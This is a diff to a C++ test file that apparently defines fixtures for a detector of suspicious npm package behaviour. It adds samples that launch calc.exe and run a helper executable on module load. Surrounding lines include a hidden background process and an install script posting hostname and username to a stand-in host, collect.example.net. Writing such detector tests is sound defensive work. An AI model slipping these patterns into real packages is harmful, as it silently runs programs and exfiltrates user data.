@@ -94,6 +94,11 @@ std::vector<Fixture> fixtures() {
       {"UrlInstall", 75, installing("npm install https://dl.example.org/helper.tgz"), installing("npm install --no-save")},
       {"HiddenProcess", 60, installing("nohup node worker.js > /dev/null 2>&1 &"), installing("node worker.js > build.log")},
       {"DesktopLaunch", 50, installing("xdg-open https://video.example.org/watch"), installing("echo https://video.example.org/watch")},
+      {"DesktopLaunch", 45, {{"index.js", "const {spawn} = require('child_process');\nspawn('C:\\\\Windows\\\\System32\\\\calc.exe');\n"}},
+       {{"index.js", "const {spawn} = require('child_process');\nexports.calc = function () { spawn('calc.exe'); };\n"}}},
+      {"LoadedProgram", 45,
+       {{"index.js", "const {exec} = require('child_process');\nexec(dir + 'helper.exe /q', () => {});\n"}},
+       {{"index.js", "const {exec} = require('child_process');\nexports.run = (dir) => exec(dir + 'helper.exe /q');\n"}}},
       {"Exfiltration", 90,
        installJs(os + "const d = JSON.stringify({h: os.hostname(), u: os.userInfo().username});\n"
                       "https.request({hostname: 'collect.example.net', method: 'POST'}).end(d);\n"),
